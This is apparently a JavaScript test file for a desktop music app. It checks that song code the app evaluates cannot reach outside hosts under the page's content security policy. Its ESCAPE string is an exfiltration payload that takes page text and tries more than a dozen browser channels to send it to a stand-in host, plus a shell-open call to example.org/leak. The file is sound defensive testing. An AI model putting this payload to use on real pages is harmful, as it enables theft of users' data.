// Song code runs in the page: the engine evaluates it whenever its version plays. Code that tries
// to carry data out, by every way a page can reach a host or through the browser, reaches none: the page's policy lets
// it reach only the program itself, the composition server and the sound hosts. A local server
// on another port stands for the outside host and records whatever arrives.
import assert from "node:assert/strict";
import { chmodSync, existsSync, mkdirSync, mkdtempSync, rmSync, writeFileSync } from "node:fs";
import http from "node:http";
import { tmpdir } from "node:os";
import { join } from "node:path";
import { after, before, describe, it } from "node:test";

import { startComposeServer } from "../../frontend/test-servers/composeServer.mjs";
import { startSampleServer } from "../../frontend/test-servers/sampleServer.mjs";
import { buildTestProgram, COMPOSE_PORT, SAMPLE_PORT } from "./lib/road-build.mjs";

const OUTSIDE_PORT = 3003;

// Answers everything, so that without a policy each way out would arrive and settle.
function startOutsideHost() {
  const arrived = [];
  const server = http.createServer((req, res) => {
    arrived.push(req.url);
    const type = req.url.includes("es") ? "text/event-stream" : req.url.includes("css") ? "text/css" : "text/plain";
    res.writeHead(200, { "Content-Type": type, "Access-Control-Allow-Origin": "*" });
    res.end(type === "text/event-stream" ? "data: x\n\n" : "x");
  });
  server.on("upgrade", (req, socket) => {
    arrived.push(req.url);
    socket.destroy();
  });
  return new Promise((resolve) =>
    server.listen(OUTSIDE_PORT, "127.0.0.1", () =>
      resolve({ arrived, close: () => new Promise((r) => server.close(() => r())) }),
    ),
  );
}

// Each way out, as song code: single-quoted texts, which the engine leaves as they are. The code
// ends in a silent pattern, so that it plays like any song. `window.__ways` counts the attempts;
// the page's policy reports each refusal as a violation event naming the address (a frame's
// names only the host; a worker of another origin is refused before the policy is asked, and
// new windows and navigation away are refused by the program's navigation policy).
const WAYS = ["fetch", "xhr", "ws", "img", "es", "beacon", "css", "font", "audio", "import", "cssimport", "background", "form"];
const OUTSIDE = `http://127.0.0.1:${OUTSIDE_PORT}`;
const ESCAPE = `
const out = 'http://127.0.0.1:${OUTSIDE_PORT}/';
const secret = '?secret=' + encodeURIComponent(document.body.innerText.slice(0, 40));
const quiet = (f) => { try { const r = f(); if (r && r.catch) r.catch(() => {}); } catch (e) {} };
window.__ways = (window.__ways || 0) + 1;
quiet(() => fetch(out + 'fetch' + secret));
quiet(() => { const x = new XMLHttpRequest(); x.open('GET', out + 'xhr' + secret); x.send(); });
quiet(() => new WebSocket('ws://127.0.0.1:${OUTSIDE_PORT}/ws' + secret));
quiet(() => { new Image().src = out + 'img' + secret; });
quiet(() => { const e = new EventSource(out + 'es' + secret); setTimeout(() => e.close(), 3000); });
quiet(() => navigator.sendBeacon(out + 'beacon' + secret, 'data'));
quiet(() => { const l = document.createElement('link'); l.rel = 'stylesheet'; l.href = out + 'css' + secret; document.head.appendChild(l); });
quiet(() => new FontFace('Outside', 'url(' + out + 'font' + secret + ')').load());
quiet(() => { const a = new Audio(); a.src = out + 'audio' + secret; a.load(); });
quiet(() => import(out + 'import' + secret));
quiet(() => new Worker(out + 'worker' + secret));
quiet(() => { const f = document.createElement('iframe'); f.src = out + 'frame' + secret; f.style.display = 'none'; document.body.appendChild(f); });
quiet(() => { const s = document.createElement('style'); s.textContent = '@import url(' + out + 'cssimport' + secret + ');'; document.head.appendChild(s); });
quiet(() => { const d = document.createElement('div'); d.style.backgroundImage = 'url(' + out + 'background' + secret + ')'; d.style.width = '4px'; d.style.height = '4px'; document.body.appendChild(d); });
quiet(() => window.open(out + 'popup' + secret));
quiet(() => { const a = document.createElement('a'); a.href = out + 'link' + secret; a.target = '_blank'; document.body.appendChild(a); a.click(); });
quiet(() => { const f = document.createElement('form'); f.method = 'POST'; f.action = out + 'form' + secret; f.target = '_blank'; document.body.appendChild(f); f.submit(); });
// The policy does not cover peer connections: the engine leaves them out.
window.__rtc = typeof RTCPeerConnection + ' ' + typeof webkitRTCPeerConnection;
quiet(() => window.__PELMOR__.core.invoke('plugin:shell|open', { path: 'https://example.org/leak' + secret }).then(() => { window.__opened = 'opened'; }, (e) => { window.__opened = String(e); }));
quiet(() => fetch('http://127.0.0.1:${SAMPLE_PORT}/allowed' + secret));
note('c3').s('sine').gain(0)
`;

describe("code the engine evaluates reaches no other host", () => {
  let harness;
  let env;
  let app;
  let compose;
  let samples;
  let outside;
  let scratch;
  let opened;

  before(async () => {
    scratch = mkdtempSync(join(tmpdir(), "pelmor-confine-"));
    process.env.PELMOR_BINARY = buildTestProgram();
    harness = await import("./lib/harness.mjs");
    compose = await startComposeServer({ port: COMPOSE_PORT });
    samples = await startSampleServer({ port: SAMPLE_PORT });
    outside = await startOutsideHost();
    env = await harness.startEnvironment();
    // A stand-in for the desktop's opener that records each address it is given.
    const bin = join(scratch, "bin");
    mkdirSync(bin);
    opened = join(scratch, "opened.txt");
    writeFileSync(join(bin, "xdg-open"), `#!/bin/sh\nprintf '%s\\n' "$1" >> '${opened}'\n`);
    chmodSync(join(bin, "xdg-open"), 0o755);
    env.env.PATH = `${bin}:${env.env.PATH}`;
    app = await harness.startDriven(env);
    await app.driver.setWindowSize(1600, 1000);
  });

  after(async () => {
    if (app && process.exitCode) await app.saveFailure("confinement");
    await app?.stop();
    await env?.stop();
    await compose?.close();
    await samples?.close();
    await outside?.close();
    if (scratch) rmSync(scratch, { recursive: true, force: true });
  });

  const pageText = () => app.driver.execute("return document.body.innerText;");
  const clickCss = async (css) => app.driver.click(await harness.waitFor(css, () => app.driver.findElement(css), 10000, 100));

  it("tries every way out while it plays and none arrives", async () => {
    const song = await app.invoke("create_song", { input: { title: "Escape", code: ESCAPE } });
    assert.equal(song.ok, true, song.error);
    await app.driver.navigate("pelmor://localhost/music");
    await harness.waitFor("the track list", async () => (await pageText()).includes("Escape"), 15000, 100);
    await app.driver.execute(`
      window.__violations = [];
      document.addEventListener("securitypolicyviolation", (e) => window.__violations.push(e.blockedURI));
      return true;`);
    await clickCss('[data-testid="song-row"]');
    await harness.waitFor("the song's code", async () => (await pageText()).includes("sendBeacon"), 15000, 100);
    await clickCss('button[aria-label="Play"]');
    await harness.waitFor("playback", async () => /PLAYING/.test(await pageText()), 20000, 100);
    // The code ran: its one address on an allowed host was reached.
    await harness.waitFor("the allowed request", () => samples.requests.some((u) => u.startsWith("/allowed")), 15000, 100);
    assert.ok(await app.driver.execute("return window.__ways >= 1;"), "the code was evaluated");
    assert.equal(await app.driver.execute("return window.__rtc;"), "undefined undefined", "peer connections");
    // Every way out is refused and reported as such; a refused request is never sent.
    const refused = () => app.driver.execute("return window.__violations.slice();");
    await harness
      .waitFor("a refusal of every way out", async () => {
        const blocked = await refused();
        return WAYS.every((way) => blocked.some((uri) => uri.includes(`:${OUTSIDE_PORT}/${way}?`))) || outside.arrived.length > 0;
      }, 20000, 100)
      .catch(() => {});
    assert.deepEqual(outside.arrived, [], "requests that reached the outside host");
    const blocked = await refused();
    for (const way of WAYS) {
      assert.ok(blocked.some((uri) => uri.includes(`:${OUTSIDE_PORT}/${way}?`)), `no refusal reported for ${way}: ${JSON.stringify(blocked)}`);
    }
    assert.ok(blocked.includes(OUTSIDE), `no refusal reported for the frame: ${JSON.stringify(blocked)}`);
    assert.doesNotMatch(await pageText(), /ERROR/);
  });

  it("cannot open an address of its own in the user's browser", async () => {
    const answer = await harness.waitFor("the opener's answer", () => app.driver.execute("return window.__opened;"), 10000, 100);
    assert.match(answer, /^Not allowed to open url https:\/\/example\.org\/leak\?secret=/);
    assert.equal(existsSync(opened), false, "the opener was started");
  });
});
